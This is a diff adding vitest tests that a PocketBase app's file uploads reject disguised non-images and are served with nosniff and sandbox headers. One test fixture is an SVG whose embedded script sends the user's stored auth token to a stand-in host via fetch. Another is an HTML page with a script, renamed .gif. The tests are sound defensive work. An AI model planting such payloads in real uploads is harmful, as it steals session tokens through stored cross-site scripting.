@@ -2,8 +2,8 @@ import { existsSync } from "node:fs";
 import PocketBase, { ClientResponseError } from "pocketbase";
 import { afterAll, beforeAll, describe, expect, it } from "vitest";
 import { issueToken } from "./auth/tokens";
-import { startTestBackend, type TestBackend } from "./testing/testBackend";
-import { recordFilePath } from "./fileStore";
+import { nameRegistration, startTestBackend, type TestBackend } from "./testing/testBackend";
+import { recordFilePath, writeRecordFile } from "./fileStore";
 import { makePng } from "./png";
 import { getCollection, insertRow } from "./recordStore";
 import { seedData } from "./seed";
@@ -32,7 +32,7 @@ beforeAll(async () => {
 afterAll(async () => backend.close());
 
 describe("stored files", () => {
-  it("stores an upload under a suffixed name and serves it with its content type, by name or id", async () => {
+  it("stores an upload under a suffixed name and serves it with its checked type, by name or id", async () => {
     const meal = await pb
       .collection("vdm_meals")
       .create({ user: userId, name: "Suppe", image: new File([png], "My Photo.PNG", { type: "image/png" }) });
@@ -78,7 +78,7 @@ describe("stored files", () => {
   });
 
   it("refuses a file over 5 MB with a clear 400 and stores nothing", async () => {
-    const big = new File([new Uint8Array(5 * 1024 * 1024 + 1)], "big.png");
+    const big = new File([png, new Uint8Array(5 * 1024 * 1024 + 1 - png.length)], "big.png");
     const error = await pb
       .collection("vdm_meals")
       .create({ user: userId, image: big })
@@ -113,5 +113,66 @@ describe("stored files", () => {
     }
     seedData(backend.ctx);
     expect((await anonymous.collection("vdm_hero_images").getList(1, 1)).totalItems).toBe(44);
+  });
+});
+
+describe("uploads that are no pictures", () => {
+  const svg = new TextEncoder().encode(
+    '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//127.0.0.1/?t="+localStorage.pocketbase_auth)</script></svg>',
+  );
+
+  it.each([
+    ["an SVG named .svg and declared a PNG", new File([svg], "x.svg", { type: "image/png" })],
+    ["an SVG named .png", new File([svg], "x.png", { type: "image/png" })],
+    [
+      "an HTML page named .gif",
+      new File(["<html><script>alert(1)</script>"], "x.gif", { type: "image/gif" }),
+    ],
+  ])("refuses %s and stores nothing", async (_name, file) => {
+    const error = await pb
+      .collection("vdm_meals")
+      .create({ user: userId, name: "Falle", image: file })
+      .catch((e: ClientResponseError) => e);
+    expect(error).toBeInstanceOf(ClientResponseError);
+    expect((error as ClientResponseError).status).toBe(400);
+    expect((error as ClientResponseError).response.data.image.code).toBe("validation_invalid_mime_type");
+    expect(await pb.collection("vdm_meals").getFullList({ filter: 'name = "Falle"' })).toEqual([]);
+  });
+
+  it("refuses an anonymous registration that carries an avatar", async () => {
+    const anonymous = new PocketBase(backend.url);
+    const error = await anonymous
+      .collection("vdm_users")
+      .create({ ...nameRegistration("Bildchen"), avatar: new File([svg], "a.svg", { type: "image/png" }) })
+      .catch((e: ClientResponseError) => e);
+    expect((error as ClientResponseError).status).toBe(403);
+    expect(await pb.collection("vdm_users").getFullList({ filter: 'name = "Bildchen#0001"' })).toEqual([]);
+  });
+
+  it("names a picture by its checked type, and serves it with nosniff and a sandbox", async () => {
+    const meal = await pb
+      .collection("vdm_meals")
+      .create({ user: userId, image: new File([png], "bild.svg", { type: "image/svg+xml" }) });
+    expect(meal.image).toMatch(/^bild_[a-z0-9]{10}\.png$/);
+    const response = await fetch(fileUrl(meal as never, meal.image));
+    expect(response.headers.get("content-type")).toBe("image/png");
+    expect(response.headers.get("x-content-type-options")).toBe("nosniff");
+    expect(response.headers.get("content-security-policy")).toBe("default-src 'none'; sandbox");
+    expect(response.headers.get("content-disposition")).toBeNull();
+  });
+
+  it("serves a stored file that is no picture only as a download", async () => {
+    // A file stored before uploads were checked.
+    const def = getCollection(backend.ctx, "vdm_meals")!;
+    const meal = insertRow(backend.ctx, "vdm_meals", { user: userId, image: "alt_0000000000.svg" });
+    writeRecordFile(backend.ctx, def, meal.id as string, "alt_0000000000.svg", Buffer.from(svg));
+    const response = await fetch(
+      fileUrl({ collectionName: "vdm_meals", id: meal.id as string }, "alt_0000000000.svg"),
+    );
+    expect(response.status).toBe(200);
+    expect(response.headers.get("content-type")).toBe("application/octet-stream");
+    expect(response.headers.get("content-disposition")).toMatch(/^attachment/);
+    expect(response.headers.get("x-content-type-options")).toBe("nosniff");
+    expect(response.headers.get("content-security-policy")).toBe("default-src 'none'; sandbox");
   });
 });
